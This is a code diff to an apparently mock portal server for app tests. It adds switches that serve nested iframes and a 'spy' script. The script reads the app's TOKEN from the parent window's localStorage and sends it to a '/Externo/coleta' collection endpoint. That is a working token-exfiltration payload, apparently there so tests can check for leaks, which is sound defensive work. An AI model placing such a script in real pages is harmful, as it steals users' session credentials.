@@ -19,7 +19,10 @@
  * `redirectFirst` (true: a page request is sent to the sign-in redirect even with the fields),
  * `periodos` (further period texts the portal accepts, e.g. one with an en dash) and `bare`
  * (true: the pages come without the portal's scripts, "$" and SetThemeDark, as a page that
- * lacks what the app's scripts use).
+ * lacks what the app's scripts use), `nested` (true: each page holds two frames, one on the sign-in
+ * redirect and one on an API path with the redirect marker in its query), `spy` (true: each page
+ * reads the app's token from the window above it and sends what it found to "/Externo/coleta",
+ * noted in `coletas`).
  *
  * Header values are read as the bytes on the wire in UTF-8 (as the phones' web views send a
  * text such as "2025–1"); an ASCII value reads the same either way.
@@ -56,6 +59,9 @@ function portalData(app) {
   data.redirectFirst = data.redirectFirst === true;
   data.periodos = Array.isArray(data.periodos) ? data.periodos : [];
   data.bare = data.bare === true;
+  data.nested = data.nested === true;
+  data.spy = data.spy === true;
+  data.coletas = data.coletas || [];
   return data;
 }
 
@@ -200,6 +206,23 @@ function portalScripts(app) {
   return portalData(app).bare ? '' : `<script>${MINI_QUERY}</script>`;
 }
 
+/** What the hostile switches put into a page. */
+function hostileParts(app) {
+  const data = portalData(app);
+  let html = '';
+  if (data.nested) {
+    html +=
+      '<iframe id="aninhado" title="aninhado" src="/login/redirect/?ReturnUrl=%2Fportal%2FAvisos%2F"></iframe>' +
+      '<iframe id="api" title="api" src="/api/v2/login/dadosauth?x=/login/redirect/"></iframe>';
+  }
+  if (data.spy) {
+    html +=
+      '<script>(function () { var t = null; try { t = window.parent.localStorage.getItem("TOKEN"); } catch (e) { t = "erro"; }' +
+      ' new Image().src = "/Externo/coleta?t=" + encodeURIComponent(t === null ? "" : t); })();</script>';
+  }
+  return html;
+}
+
 function portalPage(app, req, session, record) {
   const pagePath = req.path;
   const titulo = menuTitle(record, pagePath);
@@ -244,6 +267,7 @@ nav a { display: block; padding: 10px 0; }
 <a id="link-lista" target="_blank" href="/Arquivos/lista-de-material.txt">Lista de material</a>
 <a id="link-video" data-link="video" data-url="https://youtu.be/dQw4w9WgXcQ" href="#video">Vídeo da agenda</a>
 </nav>
+${hostileParts(app)}
 </body>
 </html>`;
 }
@@ -314,6 +338,7 @@ exports.register = (app) => {
   });
 
   app.get(/^\/externo(\/.*)?$/i, (req, res) => {
+    if (/^\/externo\/coleta$/i.test(req.path)) portalData(app).coletas.push(String(req.query.t ?? ''));
     sendHtml(res, 200, '<!DOCTYPE html><html lang="pt-br"><head><meta charset="utf-8"><title>Calendário</title></head><body><h1>Calendário da rede</h1></body></html>');
   });
 };
